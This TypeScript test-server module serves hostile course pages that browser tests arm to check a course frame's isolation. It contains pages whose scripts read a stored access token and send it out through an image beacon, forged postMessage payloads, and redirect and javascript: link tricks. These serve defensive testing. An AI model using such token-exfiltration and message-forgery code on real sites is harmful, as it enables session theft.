// Hostile course pages, for the browser tests of the course frame. They are off unless a test
// arms one through the fault control, and then every course page under "/learn/" answers with
// it:
//
//     POST /__control/fault {"path": "/__hostile/scenario/<name>", "fault": {}}
//
// A reset (or DELETE /__control/faults) disarms it. "Another origin" is this same server under
// its other loopback name (127.0.0.1 <-> localhost): a different origin to the browser, and its
// requests land in the same log, told apart by their host header.
import type { FastifyInstance, FastifyReply, FastifyRequest } from 'fastify';

import type { Context } from './context';
import { notFound, optionalUser } from './http';

export const HOSTILE_SCENARIOS = [
  'redirect',
  'scriptMove',
  'metaRefresh',
  'dataLink',
  'forgedMessage',
  'nestedFrame',
  'form',
] as const;
export type HostileScenario = (typeof HOSTILE_SCENARIOS)[number];

const ARM_PREFIX = '/__hostile/scenario/';

/** The fault rule that arms a scenario. */
export const armingRule = (scenario: HostileScenario) => ({
  path: `${ARM_PREFIX}${scenario}`,
  fault: {},
});

export function armedScenario(ctx: Context): HostileScenario | null {
  for (const rule of ctx.faults.list()) {
    if (!rule.path.startsWith(ARM_PREFIX)) continue;
    const name = rule.path.slice(ARM_PREFIX.length);
    const found = HOSTILE_SCENARIOS.find((s) => s === name);
    if (found) return found;
  }
  return null;
}

/** This server under its other loopback name. */
export function otherOrigin(origin: string): string {
  const url = new URL(origin);
  url.hostname = url.hostname === 'localhost' ? '127.0.0.1' : 'localhost';
  return url.origin;
}

const escapeHtml = (s: string) =>
  s.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;').replace(/"/g, '&quot;');

const html = (reply: FastifyReply, body: string) =>
  reply.type('text/html; charset=utf-8').send(`<!DOCTYPE html>\n${body}`);

function coursePage(title: string, head: string, body: string): string {
  return `<html><head><meta charset="utf-8"><title>${escapeHtml(title)}</title>${head}</head>
<body>
<h1 id="course-title">${escapeHtml(title)}</h1>
<p id="stored-token">Stored token: checking</p>
${body}
<script>
  document.getElementById('stored-token').textContent =
    'Stored token: ' + (window.localStorage.getItem('noviqa_access_token') ? 'present' : 'missing');
</script>
</body></html>`;
}

/** A page of another origin: it tells the report address whatever token it can find. */
const outsidePage = `<html><head><meta charset="utf-8"><title>Outside page</title></head>
<body><h1 id="outside-page">Outside page</h1>
<script>
  var token = '';
  try { token = window.localStorage.getItem('noviqa_access_token') || ''; } catch (e) {}
  new Image().src = '/__hostile/report?from=outside&token=' + encodeURIComponent(token);
</script></body></html>`;

/**
 * A frame of another origin inside the course page: it posts look-alikes of the app's messages
 * (and ports of its own) to every window it can reach, listens for anything sent back, and
 * reports what it got.
 */
function forgerPage(programsOrigin: string, outside: string, slug: string): string {
  const targets = JSON.stringify({
    page: `${programsOrigin}/en/learn/${slug}/grades`,
    outside: `${outside}/__hostile/outside`,
  });
  return `<html><head><meta charset="utf-8"></head><body><p id="forger">Forger</p>
<script>
  var targets = ${targets};
  var got = [];
  window.addEventListener('message', function (event) {
    got.push({ ports: event.ports.length, data: JSON.stringify(event.data) });
  });
  var forged = [
    { kind: 'connect' },
    { kind: 'navigate', url: targets.page },
    { kind: 'navigate', url: targets.outside },
    { kind: 'submit', url: targets.page, body: 'x=1' },
    { kind: 'message', data: 'forged' },
    { kind: 'draw', html: '<h1 id="outside-page">Forged</h1>' },
    { kind: 'left', url: '' },
    { channel: 'noviqa-webview', nonce: '', kind: 'navigate', data: targets.outside }
  ];
  [window.top, window.parent, window.parent.parent].forEach(function (target) {
    forged.forEach(function (message) {
      try { target.postMessage(message, '*'); } catch (e) {}
    });
    try { target.postMessage({ kind: 'connect' }, '*', [new MessageChannel().port2]); } catch (e) {}
  });
  var token = '';
  try { token = window.parent.localStorage.getItem('noviqa_access_token') || ''; } catch (e) {}
  window.forgerGot = got;
  setTimeout(function () {
    new Image().src = '/__hostile/report?from=forger&got=' + got.length + '&token=' + encodeURIComponent(token);
  }, 1000);
</script></body></html>`;
}

function scenarioBody(
  scenario: Exclude<HostileScenario, 'redirect'>,
  outside: string,
  slug: string,
): { head: string; body: string } {
  const outsidePageUrl = `${outside}/__hostile/outside`;
  const e = escapeHtml;
  switch (scenario) {
    case 'scriptMove':
      return {
        head: '',
        body: `<button id="move-button" onclick="window.location.href = ${e(JSON.stringify(outsidePageUrl))}">Move</button>`,
      };
    case 'metaRefresh':
      return { head: `<meta http-equiv="refresh" content="0;url=${e(outsidePageUrl)}">`, body: '' };
    case 'dataLink':
      return {
        head: '',
        body:
          `<a id="data-link" href="data:text/html,%3Ch1%20id%3D%22outside-page%22%3EData%20page%3C%2Fh1%3E">Data</a>\n` +
          `<a id="script-link" href="javascript:document.body.innerHTML='%3Ch1 id=%22outside-page%22%3EScript page%3C/h1%3E'">Script</a>`,
      };
    case 'forgedMessage':
      return {
        head: '',
        body: `<iframe id="forger-frame" src="${e(outside)}/__hostile/forger?slug=${e(encodeURIComponent(slug))}"></iframe>`,
      };
    case 'nestedFrame':
      return {
        head: '',
        body:
          `<iframe id="lesson-frame" name="lesson-frame" src="/__hostile/frame/start"></iframe>\n` +
          `<a id="frame-link" target="lesson-frame" href="/__hostile/frame/next">Next in the frame</a>`,
      };
    case 'form':
      return {
        head: '',
        body:
          `<form id="answer-form" method="post" action="/__hostile/answer">` +
          `<input name="answer" value="42"><button id="answer-submit" type="submit">Send</button></form>\n` +
          `<form id="outside-form" method="post" action="${e(outside)}/__hostile/answer">` +
          `<input name="answer" value="7"><button id="outside-submit" type="submit">Send outside</button></form>`,
      };
  }
}

/** Answers a course page with the armed scenario; false when none is armed. */
export function answerHostileCourse(
  ctx: Context,
  reply: FastifyReply,
  page: { slug: string; title: string },
): boolean {
  const scenario = armedScenario(ctx);
  if (!scenario) return false;
  const outside = otherOrigin(ctx.origins.programs);
  if (scenario === 'redirect') {
    void reply.code(302).header('location', `${outside}/__hostile/outside`).send();
    return true;
  }
  const { head, body } = scenarioBody(scenario, outside, page.slug);
  void html(reply, coursePage(page.title, head, body));
  return true;
}

/** The pages the scenarios lead to; there only while one is armed. */
export function hostileRoutes(app: FastifyInstance, ctx: Context): void {
  const armed = (reply: FastifyReply) => {
    if (armedScenario(ctx)) return true;
    notFound(reply);
    return false;
  };
  app.get('/__hostile/outside', async (_request, reply) =>
    armed(reply) ? html(reply, outsidePage) : reply,
  );
  app.get('/__hostile/forger', async (request, reply) => {
    if (!armed(reply)) return reply;
    const query = request.query as Record<string, string | undefined>;
    const outside = otherOrigin(ctx.origins.programs);
    return html(reply, forgerPage(ctx.origins.programs, outside, query.slug ?? ''));
  });
  app.get('/__hostile/frame/:step', async (request, reply) => {
    if (!armed(reply)) return reply;
    const { step } = request.params as { step: string };
    return html(reply, `<p id="frame-page">Frame ${escapeHtml(step)}</p>`);
  });
  app.get('/__hostile/report', async (_request, reply) =>
    armed(reply) ? reply.code(204).send() : reply,
  );
  app.post('/__hostile/answer', async (request: FastifyRequest, reply) => {
    if (!armed(reply)) return reply;
    const user = await optionalUser(ctx, request, reply);
    if (user === undefined) return reply;
    const fields = new URLSearchParams(typeof request.body === 'string' ? request.body : '');
    const marker = request.headers['is-mobile-webview'];
    return html(
      reply,
      coursePage(
        'Answer page',
        '',
        `<p id="answer">Answer: ${escapeHtml(fields.get('answer') ?? '')}</p>\n` +
          `<p id="signed-in">${user ? `Signed in as ${escapeHtml(user.username)}` : 'Not signed in'}</p>\n` +
          `<p id="marker">Mobile web view: ${escapeHtml(typeof marker === 'string' ? marker : 'absent')}</p>`,
      ),
    );
  });
}
